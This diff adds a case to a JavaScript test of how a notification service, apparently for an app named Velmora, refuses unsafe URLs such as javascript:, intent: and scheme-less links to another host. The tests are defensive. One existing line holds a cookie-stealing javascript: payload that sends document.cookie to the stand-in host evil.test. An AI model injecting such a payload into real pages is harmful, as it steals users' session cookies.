@@ -273,9 +273,12 @@ describe('NotificationService tapped notifications', () => {
     tap({ url: 'javascript:fetch("//evil.test?c="+document.cookie)' });
     site.createWebView();
     tap({ deep_link: 'intent://pay#Intent;end' });
+    // Scheme-less, yet it names another host.
+    tap({ link: '//evil.example/login' });
     expect(lines.filter((line) => line.includes('not loaded'))).toEqual([
       '[Velmora] URL not loaded: only http and https are opened, not javascript:',
       '[Velmora] URL not loaded: only http and https are opened, not intent:',
+      '[Velmora] URL not loaded: a URL without a scheme may not name a host (//)',
     ]);
     expect(site.handles.map((handle) => handle.calls)).toEqual([[]]);
   });
